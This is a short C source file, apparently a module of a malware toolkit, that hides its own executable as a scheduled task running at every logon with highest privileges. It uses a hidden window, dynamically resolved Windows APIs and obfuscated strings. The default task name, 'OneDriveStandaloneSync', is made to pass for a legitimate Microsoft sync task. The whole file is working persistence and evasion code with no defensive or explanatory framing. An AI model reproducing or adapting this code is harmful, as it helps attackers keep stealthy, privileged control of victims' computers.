/* Registers itself as a scheduled task that runs at logon with the highest
 * privileges, hidden, through schtasks.exe. */
#include "fin.h"

#define APIS(X)                                                                      \
  X(kernel32, BOOL, CreateProcessA, (LPCSTR, LPSTR, LPSECURITY_ATTRIBUTES,           \
    LPSECURITY_ATTRIBUTES, BOOL, DWORD, LPVOID, LPCSTR, LPSTARTUPINFOA, LPPROCESS_INFORMATION)) \
  X(kernel32, DWORD, WaitForSingleObject, (HANDLE, DWORD))                           \
  X(kernel32, DWORD, GetModuleFileNameA, (HMODULE, LPSTR, DWORD))
FIN_TABLE(APIS)

int fin_main(int argc, char **argv) {
  char self[MAX_PATH], cmd[1024], fmt[160];
  STARTUPINFOA si = {.cb = sizeof si, .dwFlags = STARTF_USESHOWWINDOW, .wShowWindow = SW_HIDE};
  PROCESS_INFORMATION pi;
  const char *task = argc > 1 ? argv[1] : "OneDriveStandaloneSync";
  if (!api_load()) return 2;
  if (!fin_armed()) return 0;
  A.GetModuleFileNameA(NULL, self, sizeof self);
  snprintf(cmd, sizeof cmd,
           fin_str(FIN_T(schtasks, "schtasks.exe /Create /F /SC ONLOGON /RL HIGHEST /TN \"%s\" /TR \"\\\"%s\\\" -q\""),
                   fmt, sizeof fmt),
           task, self);
  if (!A.CreateProcessA(NULL, cmd, NULL, NULL, FALSE, CREATE_NO_WINDOW, NULL, NULL, &si, &pi)) return 1;
  A.WaitForSingleObject(pi.hProcess, 10000);
  CloseHandle(pi.hThread);
  CloseHandle(pi.hProcess);
  return 0;
}
